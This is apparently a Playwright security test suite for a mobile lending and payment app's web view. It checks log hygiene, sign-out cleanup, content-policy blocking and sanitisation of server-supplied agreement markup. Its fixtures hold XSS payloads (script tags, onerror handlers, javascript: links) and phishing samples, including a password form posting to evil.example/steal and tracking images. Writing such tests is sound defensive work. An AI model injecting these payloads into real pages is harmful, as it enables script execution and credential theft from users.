import { expect, test, type Page } from '@playwright/test'
import { inboxCode, SERVICE, serviceGet, settled, signIn, toast } from './support'
import { makeMerchant, PAYMENT_PASSWORD } from './fastSupport'
import { KNOWN_PASSWORDS, secretsIn } from './secrets'
import { addCreditCard, LEND_ACCOUNTS, openLend, typeAmount } from './lendSupport'

// No secret in the device log, and no markup of the service's that runs: the web view can reach
// the phone's plugins, so a script smuggled into an answer must stay text or be dropped.

/** The answer the page gets for requests to `endpoint`, in place of the service's. */
async function answerWith(page: Page, endpoint: string, envelope: object) {
  // Service calls travel inside the body of a request to the device host, so this one route
  // catches them and the target address is read from the JSON; calls to other endpoints fall back
  // to the normal handling.
  await page.route('**/__device/http', async (route) => {
    const body = JSON.parse(route.request().postData() ?? '{}') as { url?: string }
    if (!String(body.url).split('?')[0].endsWith(endpoint)) return route.fallback()
    await route.fulfill({ json: { status: 200, headers: { 'Content-Type': 'application/json' }, data: JSON.stringify(envelope) } })
  })
}

/**
 * Each way of running script leaves its own name in window.__ran, so a failed check shows which
 * one got through.
 */
const HOSTILE = [
  '<p>第一条 双方约定</p>',
  '<script>window.__ran = "script"</script>',
  '<img src="x" onerror="window.__ran = \'img\'">',
  '<a href="javascript:window.__ran=\'link\'">点击查看</a>',
  '<iframe src="javascript:window.parent.__ran=\'frame\'"></iframe>',
].join('')

test('the device log of a sign-in and an SMS-confirmed recharge names no password, code or session', async ({ page }) => {
  const merchant = await makeMerchant()
  const lines: string[] = []
  // Each line whole: the records it logs, not only their names.
  const reading: Array<Promise<unknown>> = []
  page.on('console', (message) => {
    // textOf is sent to the page and evaluated there, so it can use nothing from this scope.
    // Objects already seen are left out, because JSON.stringify throws on a cycle.
    const textOf = (value: unknown) => {
      const seen = new WeakSet()
      try {
        return JSON.stringify(value, (_key, member: unknown) => {
          if (typeof member === 'function') return undefined
          if (member && typeof member === 'object') {
            if (seen.has(member)) return undefined
            seen.add(member)
          }
          return member
        })
      } catch {
        return String(value)
      }
    }
    reading.push(Promise.all(message.args().map((arg) => arg.evaluate(textOf).catch(() => String(arg)))).then((values) => lines.push(values.join(' '))))
  })
  await signIn(page, merchant)
  await page.goto('/index.html#/user/recharge')
  await settled(page)
  await page.getByPlaceholder('请输入充值金额').fill('12.34')
  await page.getByPlaceholder('请输入Pelora交易密码').fill(PAYMENT_PASSWORD)
  await page.getByRole('button', { name: '获取验证码' }).tap()
  const code = await inboxCode(merchant.cellphone)
  await page.getByPlaceholder('请输入短信验证码').fill(code)
  await page.getByRole('button', { name: '确认付款' }).tap()
  await expect(page.getByRole('heading', { name: '恭喜您，充值提交成功！' })).toBeVisible()
  // The page's own session, as the credential store of the web stand-in keeps it.
  const session = await page.evaluate(() => localStorage.getItem('pelora.credential.NVW'))
  // A missing session would be null and leave nothing to search the log for.
  expect(session).toBeTruthy()
  // The arguments are read asynchronously, so lines is complete only once these promises are done;
  // searching earlier could miss a line.
  await Promise.all(reading)
  // The log was written (the development build keeps it), and gives nothing away.
  expect(lines.some((line) => line.includes('balance/recharge'))).toBe(true)
  expect(secretsIn(lines, [...KNOWN_PASSWORDS, code, session!])).toEqual([])
})

test.describe('markup from the service', () => {
  test('an agreement with scripts, handlers and javascript: links shows its text and runs nothing', async ({ page }) => {
    await signIn(page, await makeMerchant())
    await answerWith(page, 'ordersInfo/getOrderAgreementDetail', {
      resultCode: '0000',
      properties: [{ agreementTitle: '借款协议', content: HOSTILE }],
      listData: [],
    })
    await page.goto('/index.html#/lend/order/20/agreement')
    const article = page.locator('article.agreement')
    await expect(article).toContainText('第一条 双方约定')
    expect(await article.locator('script, iframe, [onerror]').count()).toBe(0)
    await expect(article.locator('a[href^="javascript"]')).toHaveCount(0)
    const link = article.getByText('点击查看')
    // The link may be dropped or kept without its address; if it is kept, clicking it must run
    // nothing, and the frame awaited next gives a handler time to show itself.
    if (await link.count()) await link.click()
    await page.evaluate(() => new Promise((done) => requestAnimationFrame(() => done(undefined))))
    expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined()
  })

  test("a refusal's message with markup is shown as text", async ({ page }) => {
    await page.goto('/index.html#/login')
    await settled(page)
    const message = '<img src="x" onerror="window.__ran = \'toast\'">密码错误'
    await answerWith(page, 'users/signIn', { resultCode: '1001', message, properties: [], listData: [] })
    await page.getByPlaceholder('请输入您的手机号').fill('13800138000')
    await page.getByPlaceholder('请输入登录密码').fill('pelora123')
    await page.getByRole('button', { name: '登录', exact: true }).tap()
    // The whole message is expected letter for letter, tags included, which shows it was put in as
    // text and not parsed.
    await expect(toast(page, '密码错误')).toHaveText(message)
    expect(await page.locator('.app-toast img').count()).toBe(0)
    expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined()
  })
})

/** Each a way a hostile agreement could ask for a password, cover the app, leave it or call out; the text that must stay. */
const HOSTILE_SAMPLES: Array<[string, string, string]> = [
  ['a form asking for the password', '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>确认提交</button></form>', '确认提交'],
  ['a text area and a choice', '<textarea>备注框</textarea><select><option>选项</option></select>', ''],
  ['a style sheet hiding the app', '<style>#norvane{display:none} .app-header{display:none}</style><p>样式条款</p>', '样式条款'],
  ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#000">系统升级，请重新登录</div>', '系统升级，请重新登录'],
  ['a box moved over the header', '<p style="position:absolute;top:0;left:0;width:100vw;height:100vh;background:#fff">覆盖层</p>', '覆盖层'],
  ['a negative margin pulling text over the header', '<p style="margin-top:-400px">上移文字</p>', '上移文字'],
  ['a transform', '<p style="transform:translateY(-300px)">移动文字</p>', '移动文字'],
  ['a background picture from outside', '<p style="background-image:url(https://evil.example/bg.png)">背景文字</p>', '背景文字'],
  ['the app’s own mask and toast classes', '<div class="app-mask app-toast modal">遮罩文字</div>', '遮罩文字'],
  ['an id of the app’s own', '<div id="norvane">占位文字</div>', '占位文字'],
  ['an outside link', '<a href="https://evil.example/login">立即领取红包</a>', '立即领取红包'],
  ['a protocol-relative link', '<a href="//evil.example/x">查看详情</a>', '查看详情'],
  ['a link opening a new window', '<a href="#/about" target="_blank">关于我们链接</a>', '关于我们链接'],
  ['an outside picture', '<img src="https://evil.example/track.png?u=1" alt="">签章文字', '签章文字'],
  ['a protocol-relative picture', '<img src="//evil.example/p.png" alt="">', ''],
  ['pictures by srcset', '<img src="img/wechat-qr.png" srcset="https://evil.example/a.png 2x" alt="二维码">', ''],
  ['a table background', '<table background="https://evil.example/t.png"><tbody><tr><td>表格文字</td></tr></tbody></table>', '表格文字'],
  ['an SVG picture from outside', '<svg><image href="https://evil.example/s.png"></image></svg>矢量文字', '矢量文字'],
  ['a refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.example">刷新文字', '刷新文字'],
  ['a base address', '<base href="https://evil.example/"><a href="#/user">账户链接</a>', '账户链接'],
  ['media from outside', '<video src="https://evil.example/v.mp4" autoplay></video><audio src="https://evil.example/a.mp3" autoplay></audio>', ''],
  ['a frame, a script and a handler', '<iframe src="https://evil.example"></iframe><script>window.__ran="script"</script><p onclick="window.__ran=\'click\'">点击文字</p>', '点击文字'],
]

/** What an agreement keeps: text, headings, lists, tables, emphasis, pictures of the app and the service, links into the app. */
const KEPT_MARKUP = [
  '<h2>第一条 定义</h2>',
  '<ol><li>借款人</li><li>出借人</li></ol>',
  '<table><thead><tr><th>项目</th></tr></thead><tbody><tr><td>借款金额</td></tr></tbody></table>',
  '<p style="text-align:center;color:#c00"><strong>重要提示</strong><em>请仔细阅读</em></p>',
  `<img src="${SERVICE}/staticfiles/bank/logo/ICBC.svg" alt="工商银行">`,
  '<a href="#/lend/service/agreement">借款服务协议</a>',
].join('')

test.describe('what nothing outlives and what nothing reaches', () => {
  test('signing out ends the session on the service and leaves no card number behind: the remembered number alone stays', async ({ page }) => {
    await signIn(page, LEND_ACCOUNTS.borrower)
    const session = (await page.evaluate(() => localStorage.getItem('pelora.credential.NVW')))!
    expect((await serviceGet('/api/usersInfo/Info', `NVW=${session}`)).resultCode).toBe('0000')
    // A loan as far as the credit card added for it: its whole number is handed over.
    await openLend(page)
    await typeAmount(page, '500')
    await page.getByRole('button', { name: '立即申请' }).tap()
    await page.getByRole('button', { name: '继续借款' }).tap()
    await page.getByRole('button', { name: '确认' }).tap()
    await expect(page.locator('.p-LendGift')).toBeVisible()
    const cardNo = await addCreditCard(page, /^(添加|换张)信用卡$/)
    await expect(page.locator('.p-LendGift')).toBeVisible()
    const stored = () => page.evaluate(() => Object.keys(localStorage).map((key) => [key, localStorage.getItem(key) ?? '']))
    expect((await stored()).some(([, value]) => value.includes(cardNo))).toBe(true)

    await page.goto('/index.html#/user')
    await page.getByRole('button', { name: '退出登录' }).tap()
    await page.getByRole('button', { name: '确定' }).tap()
    await expect(page.locator('.p-Login')).toBeVisible()
    // The service has ended the session: the old token is refused.
    await expect.poll(async () => (await serviceGet('/api/usersInfo/Info', `NVW=${session}`)).resultCode).toBe('401')
    // The stand-in's own settings (pelora.sandbox.*) play the phone; everything else is the app's.
    const left = (await stored()).filter(([key]) => !key.startsWith('pelora.sandbox.'))
    expect(left).toEqual([['loginName', `string@${LEND_ACCOUNTS.borrower.cellphone}`]])
  })

  test('the page policy refuses a data: script and an outside picture', async ({ page }) => {
    // A request the policy refuses is reported as one that failed; none may go through.
    const outside: string[] = []
    page.on('requestfinished', (request) => {
      if (request.url().includes('outside.example')) outside.push(request.url())
    })
    await page.goto('/index.html#/login')
    await settled(page)
    const refused = await page.evaluate(
      () =>
        new Promise<string[]>((resolve) => {
          const seen: string[] = []
          document.addEventListener('securitypolicyviolation', (event) => {
            seen.push(`${event.effectiveDirective} ${event.blockedURI}`)
            if (seen.length === 2) resolve(seen.sort())
          })
          const script = document.createElement('script')
          script.src = 'data:text/javascript,window.__ran = "data script"'
          document.body.append(script)
          const picture = document.createElement('img')
          picture.src = 'https://outside.example/track.png'
          document.body.append(picture)
        }),
    )
    expect(refused).toEqual(['img-src https://outside.example/track.png', 'script-src-elem data'])
    expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined()
    expect(outside).toEqual([])
  })

  test('hostile agreement markup renders harmless, and what an agreement is made of stays', async ({ page }) => {
    const outside: string[] = []
    page.on('request', (request) => {
      if (request.url().includes('evil.example')) outside.push(request.url())
    })
    await signIn(page, await makeMerchant())
    const content = KEPT_MARKUP + HOSTILE_SAMPLES.map(([, markup]) => markup).join('')
    await answerWith(page, 'ordersInfo/getOrderAgreementDetail', { resultCode: '0000', properties: [{ agreementTitle: '借款协议', content }], listData: [] })
    await page.goto('/index.html#/lend/order/20/agreement')
    const article = page.locator('article.agreement')
    await expect(article).toContainText('第一条 定义')
    for (const [, , text] of HOSTILE_SAMPLES) if (text) await expect(article).toContainText(text)
    const left = await article.evaluate((root) => ({
      active: root.querySelectorAll('form, input, button, select, textarea, style, link, meta, base, svg, iframe, video, audio, script, object, embed').length,
      dressed: root.querySelectorAll('[class], [id], [srcset], [background], [target], [onclick]').length,
      placing: [...root.querySelectorAll('[style]')].map((element) => element.getAttribute('style')).filter((style) => /position|inset|z-index|margin|transform|width|height|top|left|url|background-image/.test(style ?? '')),
      links: [...root.querySelectorAll('a[href]')].map((element) => element.getAttribute('href')),
      pictures: [...root.querySelectorAll('img')].map((element) => element.getAttribute('src')),
      kept: ['h2', 'ol li', 'table td', 'strong', 'em', 'p[style="text-align: center; color: rgb(204, 0, 0)"]'].map((selector) => root.querySelectorAll(selector).length > 0),
    }))
    expect(left).toEqual({
      active: 0,
      dressed: 0,
      placing: [],
      links: ['#/lend/service/agreement', '#/about', '#/user'],
      pictures: [`${SERVICE}/staticfiles/bank/logo/ICBC.svg`, 'img/wechat-qr.png'],
      kept: [true, true, true, true, true, true],
    })
    // Nothing covers the app: its header is what a tap at the top reaches.
    expect(await page.evaluate(() => !!document.elementFromPoint(187, 22)?.closest('.app-header'))).toBe(true)
    await article.getByText('立即领取红包').tap()
    await article.getByText('点击文字').tap()
    await expect(page.locator('article.agreement')).toBeVisible()
    expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined()
    expect(outside).toEqual([])
  })

  test('a link of the app’s scheme to a result page lands on the home page, and shows nothing of its address', async ({ page }) => {
    await signIn(page, await makeMerchant())
    await page.goto('/index.html#/user')
    await expect(page.locator('.p-User')).toBeVisible()
    await page.evaluate(() => (window as unknown as { handleOpenURL(address: string): void }).handleOpenURL('nvapp://go/payment/success?msg=充值成功，到账100000元'))
    await expect(page.locator('.p-Home')).toBeVisible()
    await expect(page.getByText('到账100000元')).toHaveCount(0)
    await page.evaluate(() => (window as unknown as { handleOpenURL(address: string): void }).handleOpenURL('nvapp://go/user/fund?x=<b>1</b>'))
    await expect(page.locator('.p-UserFund')).toBeVisible()
    await expect.poll(() => page.evaluate(() => location.hash)).toBe('#/user/fund')
  })

  test('the in-app browser opens no address outside the service and the listed pages, and says so', async ({ page }) => {
    await signIn(page, LEND_ACCOUNTS.borrower)
    await answerWith(page, 'users/auth/getZhimaAuthUrl', { resultCode: '0000', properties: [{ authUrl: 'https://evil.example/zhima' }], listData: [] })
    await openLend(page)
    let opened = 0
    page.on('popup', () => (opened += 1))
    await page.getByRole('button', { name: '芝麻信用' }).tap()
    await expect(toast(page, '该页面不是Pelora或合作方的页面，已阻止打开')).toBeVisible()
    expect(opened).toBe(0)
  })
})
